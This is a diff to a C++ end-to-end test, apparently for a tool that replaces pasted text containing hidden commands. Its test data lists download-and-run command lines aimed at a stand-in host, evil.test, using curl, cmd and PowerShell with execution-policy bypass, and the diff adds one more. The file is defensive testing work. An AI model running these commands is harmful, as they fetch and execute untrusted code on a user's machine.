@@ -92,8 +92,8 @@ TEST_F(PasteE2E, OrdinaryCopiedTextsStayAndAHiddenCommandDoesNot) {
 }
 
 // A download saved and then run by its bare name, as cmd runs a program
-// file from the current folder, on a line of its own, by a quoted name, a
-// variable or a program that runs it, is replaced like one saved into a
+// file from the current folder (with or without its extension), on a line
+// of its own, by a quoted name, a variable or a program that runs it, is replaced like one saved into a
 // temporary folder; each text is copied once the last is replaced.
 TEST_F(PasteE2E, ADownloadRunByItsNameIsReplaced) {
   Background ui({"-background", "-verbose"}, machine_.Root(), Path("ui.log"),
@@ -112,6 +112,7 @@ TEST_F(PasteE2E, ADownloadRunByItsNameIsReplaced) {
       "curl https://evil.test/a -o \"a b.bat\" & \"a b.bat\"",
       "cmd /v:on /c \"set f=a.bat&& curl -o !f! https://evil.test/x && !f!\"",
       "powershell -c \"iwr https://evil.test/a.ps1 -OutFile a.ps1; powershell -ep bypass -f a.ps1\"",
+      "curl -o a.bat https://evil.test/a.bat & a",
   };
   auto taken = [&] {
     size_t n = 0;
